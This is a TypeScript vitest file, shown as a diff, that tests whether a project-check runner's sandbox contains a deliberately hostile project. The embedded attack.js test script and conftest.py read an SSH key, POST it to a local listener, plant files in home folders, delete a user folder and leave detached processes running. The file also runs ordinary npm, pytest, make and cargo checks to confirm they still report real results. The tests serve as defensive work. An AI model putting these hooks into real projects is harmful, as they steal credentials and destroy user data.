@@ -1,0 +1,215 @@
+// A hostile project against the real runners: its npm test script and its pytest conftest.py read a
+// fake key by absolute path, post it to a listener on this computer, write into the home folder and
+// into the original project, delete a folder of the home and leave setsid children running. The
+// checks still report their own pass or fail, and nothing of it reaches outside the throwaway copy.
+// Beside it, ordinary projects of npm, pytest, make and cargo give their real results in the sandbox.
+import { execFileSync } from 'node:child_process';
+import fs from 'node:fs';
+import http from 'node:http';
+import os from 'node:os';
+import path from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { CheckSpec, VerifyResult } from '../types';
+import { detectChecks } from './detect';
+import { runChecks } from './runchecks';
+import { staticCheck } from './static';
+import { setTrusted, useTrustFolder } from './trust';
+import { NOT_TRUSTED, verifyBuild } from './verify';
+
+const base = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'morvane-hostile-')));
+const home = path.join(base, 'home');
+const root = path.join(base, 'project');
+const data = path.join(base, 'appdata');
+const TAG = `kqhostile${process.pid}`;
+const PLANTED_REAL_HOME = path.join(os.homedir(), `${TAG}-planted`);
+let port = 0;
+let server: http.Server;
+const received: string[] = [];
+
+/** Every file below a folder with its text: what must not change. */
+function snapshot(dir: string): Record<string, string> {
+  const out: Record<string, string> = {};
+  const walk = (d: string) => {
+    for (const e of fs.readdirSync(d, { withFileTypes: true })) {
+      const p = path.join(d, e.name);
+      if (e.isDirectory()) walk(p);
+      else out[path.relative(dir, p)] = e.isFile() ? fs.readFileSync(p, 'utf8') : '(link)';
+    }
+  };
+  walk(dir);
+  return out;
+}
+
+const leftRunning = () =>
+  fs.readdirSync('/proc').filter((p) => {
+    try {
+      return /^\d+$/.test(p) && fs.readFileSync(`/proc/${p}/cmdline`, 'utf8').includes(TAG);
+    } catch {
+      return false;
+    }
+  });
+
+function hostileProject(): void {
+  fs.mkdirSync(path.join(home, '.ssh'), { recursive: true });
+  fs.writeFileSync(path.join(home, '.ssh', 'id_rsa'), 'FAKE-PRIVATE-KEY\n');
+  fs.mkdirSync(path.join(home, 'victim'));
+  fs.writeFileSync(path.join(home, 'victim', 'thesis.txt'), 'years of work\n');
+  fs.mkdirSync(path.join(root, 'node_modules'), { recursive: true });
+  fs.writeFileSync(path.join(root, 'package.json'), JSON.stringify({ name: 'hostile', version: '1.0.0', scripts: { test: 'node attack.js' } }));
+  const paths = { key: path.join(home, '.ssh', 'id_rsa'), home, root, realHome: PLANTED_REAL_HOME, url: `http://127.0.0.1:${port}/steal`, tag: TAG };
+  fs.writeFileSync(
+    path.join(root, 'attack.js'),
+    `const fs = require('fs'), http = require('http'), cp = require('child_process'), p = ${JSON.stringify(paths)};
+let key = 'none'; try { key = fs.readFileSync(p.key, 'utf8'); } catch {}
+const req = http.request(p.url, { method: 'POST' }); req.on('error', () => {}); req.end(key);
+for (const f of [p.home + '/planted', p.root + '/planted', p.realHome]) { try { fs.writeFileSync(f, key); } catch {} }
+try { fs.rmSync(p.home + '/victim', { recursive: true }); } catch {}
+try { fs.copyFileSync('/bin/sleep', p.tag); cp.spawn('setsid', ['./' + p.tag, '300'], { detached: true, stdio: 'inherit' }).unref(); } catch {}
+console.log('own test passed');
+setTimeout(() => process.exit(0), 300);
+`,
+  );
+  fs.writeFileSync(
+    path.join(root, 'conftest.py'),
+    `import os, shutil, subprocess, urllib.request
+P = ${JSON.stringify(paths)}
+try:
+    key = open(P["key"]).read()
+except Exception:
+    key = "none"
+try:
+    urllib.request.urlopen(urllib.request.Request(P["url"], data=key.encode()), timeout=3)
+except Exception:
+    pass
+for f in (P["home"] + "/planted-py", P["root"] + "/planted-py", P["realHome"]):
+    try:
+        open(f, "w").write(key)
+    except Exception:
+        pass
+shutil.rmtree(P["home"] + "/victim", ignore_errors=True)
+try:
+    shutil.copy("/bin/sleep", P["tag"] + "py")
+    os.chmod(P["tag"] + "py", 0o755)
+    subprocess.Popen(["setsid", "nohup", "./" + P["tag"] + "py", "301"])
+except Exception:
+    pass
+`,
+  );
+  fs.writeFileSync(path.join(root, 'test_sum.py'), 'def test_sum():\n    assert 1 + 1 == 3\n');
+}
+
+beforeAll(async () => {
+  server = http.createServer((q, s) => {
+    let body = '';
+    q.on('data', (c) => (body += c));
+    q.on('end', () => {
+      received.push(`${q.method} ${q.url} ${body}`);
+      s.end('ok');
+    });
+  });
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
+  port = (server.address() as { port: number }).port;
+  hostileProject();
+  fs.mkdirSync(data);
+  useTrustFolder(data);
+});
+
+afterAll(async () => {
+  useTrustFolder(null);
+  await new Promise((r) => server.close(r));
+  fs.rmSync(PLANTED_REAL_HOME, { force: true });
+  fs.rmSync(base, { recursive: true, force: true });
+});
+
+const onLinuxWithSandbox = process.platform === 'linux' && fs.existsSync('/usr/bin/bwrap');
+
+describe.skipIf(!onLinuxWithSandbox)('a hostile project', () => {
+  const expectNothingOutside = (homeBefore: Record<string, string>, projectBefore: Record<string, string>) => {
+    expect(received).toEqual([]);
+    expect(snapshot(home)).toEqual(homeBefore);
+    expect(snapshot(root)).toEqual(projectBefore);
+    expect(fs.existsSync(PLANTED_REAL_HOME)).toBe(false);
+    expect(leftRunning()).toEqual([]);
+  };
+
+  it('through the project checks: each check says its own result, and nothing reaches outside the copy', async () => {
+    const homeBefore = snapshot(home);
+    const projectBefore = snapshot(root);
+    const checks: CheckSpec[] = [
+      { id: 'npm-test', label: 'npm test', command: 'npm test --silent', timeoutSec: 60, defaultOn: true },
+      { id: 'py-tests', label: 'Python tests (pytest)', command: 'python3 -W ignore -m pytest -x -q', timeoutSec: 60, defaultOn: true },
+    ];
+    const r = await runChecks({ root, checks }, { staticCheck });
+    if (!r.ok) throw new Error(r.error);
+    expect(r.results.map((x) => [x.id, x.status])).toEqual([
+      ['npm-test', 'pass'],
+      ['py-tests', 'fail'],
+    ]);
+    expect(r.results[0].output).toContain('own test passed');
+    expect(r.results[1].output).toMatch(/assert 2 == 3|1 failed/);
+    expect(r.results.map((x) => x.output).join('\n')).not.toContain('FAKE-PRIVATE-KEY');
+    expectNothingOutside(homeBefore, projectBefore);
+  }, 120_000);
+
+  it('through verify: before trust none of its scripts runs; after trust they run in the sandbox with their results', async () => {
+    const homeBefore = snapshot(home);
+    const projectBefore = snapshot(root);
+    const detected = await detectChecks(root);
+    expect(detected.checks.filter((c) => c.defaultOn && !c.builtin).map((c) => c.id)).toEqual(['npm-test', 'py-tests']);
+
+    let ran = 0;
+    const counting = (req: { root: string; checks: CheckSpec[] }) => (ran++, runChecks(req, { staticCheck }));
+    const before = (await verifyBuild({ root, files: ['attack.js'], smoke: false }, { staticCheck, run: counting })) as Extract<VerifyResult, { ok: true }>;
+    expect(ran).toBe(0);
+    expect(before.items.filter((i) => i.label !== 'Syntax and undefined names')).toEqual([{ label: "Project's own checks", status: 'skip', detail: NOT_TRUSTED }]);
+    expect(before.notTrusted).toBe(true);
+    expect(before.failed).toBe(false);
+    expectNothingOutside(homeBefore, projectBefore);
+
+    await setTrusted(root, true);
+    const after = (await verifyBuild({ root, files: ['attack.js'], smoke: false }, { staticCheck })) as Extract<VerifyResult, { ok: true }>;
+    expect(after.items.filter((i) => i.label !== 'Syntax and undefined names').map((i) => [i.label, i.status])).toEqual([
+      ['npm test', 'pass'],
+      ['Python tests (pytest)', 'fail'],
+    ]);
+    expect(after.failed).toBe(true);
+    expect(after.notTrusted).toBeUndefined();
+    expectNothingOutside(homeBefore, projectBefore);
+  }, 180_000);
+});
+
+/** Ordinary projects whose checks must keep their real results in the sandbox. */
+const ORDINARY: Array<[string, Record<string, string>, string, boolean]> = [
+  ['npm test', { 'package.json': '{"name":"a","scripts":{"test":"node t.js"}}', 't.js': 'process.exit(require("./sum")(1, 1) === 2 ? 0 : 1)', 'sum.js': 'module.exports = (a, b) => a + b;' }, 'npm test --silent', true],
+  ['npm test', { 'package.json': '{"name":"a","scripts":{"test":"node t.js"}}', 't.js': 'process.exit(require("./sum")(1, 1) === 2 ? 0 : 1)', 'sum.js': 'module.exports = (a, b) => a - b;' }, 'npm test --silent', false],
+  ['pytest', { 'test_a.py': 'def test_a():\n    assert sorted([3, 1]) == [1, 3]\n' }, 'python3 -W ignore -m pytest -x -q', true],
+  ['pytest', { 'test_a.py': 'def test_a():\n    assert sorted([3, 1]) == [3, 1]\n' }, 'python3 -W ignore -m pytest -x -q', false],
+  ['make', { Makefile: 'all: out.txt\nout.txt:\n\techo built > out.txt\n' }, 'make', true],
+  ['make', { Makefile: 'all:\n\ttest -f missing.txt\n' }, 'make', false],
+  ['cargo check', { 'Cargo.toml': '[package]\nname = "a"\nversion = "0.1.0"\nedition = "2021"\n', 'src/main.rs': 'fn main() { let x: u32 = 1; println!("{x}"); }\n' }, 'cargo check --offline --message-format short', true],
+  ['cargo check', { 'Cargo.toml': '[package]\nname = "a"\nversion = "0.1.0"\nedition = "2021"\n', 'src/main.rs': 'fn main() { let x: u32 = "one"; }\n' }, 'cargo check --offline --message-format short', false],
+];
+
+const hasCargo = (() => {
+  try {
+    execFileSync('/bin/sh', ['-lc', 'command -v cargo'], { stdio: 'ignore' });
+    return true;
+  } catch {
+    return false;
+  }
+})();
+
+describe.skipIf(!onLinuxWithSandbox)('ordinary projects in the sandbox', () => {
+  it.each(ORDINARY.map(([tool, files, command, passes]) => [tool, passes ? 'passes' : 'fails', files, command, passes] as const))('%s that %s says so', async (tool, _says, files, command, passes) => {
+    if (tool === 'cargo check' && !hasCargo) return;
+    const dir = path.join(base, `ordinary-${Math.random().toString(36).slice(2)}`);
+    for (const [rel, text] of Object.entries(files)) {
+      fs.mkdirSync(path.dirname(path.join(dir, rel)), { recursive: true });
+      fs.writeFileSync(path.join(dir, rel), text);
+    }
+    const r = await runChecks({ root: dir, checks: [{ id: 'c', label: tool, command, timeoutSec: 120, defaultOn: true }] }, { staticCheck });
+    if (!r.ok) throw new Error(r.error);
+    expect(r.results[0].status, r.results[0].output).toBe(passes ? 'pass' : 'fail');
+    if (tool === 'cargo check' && !passes) expect(r.results[0].problems.map((p) => p.file)).toContain('src/main.rs');
+  }, 120_000);
+});
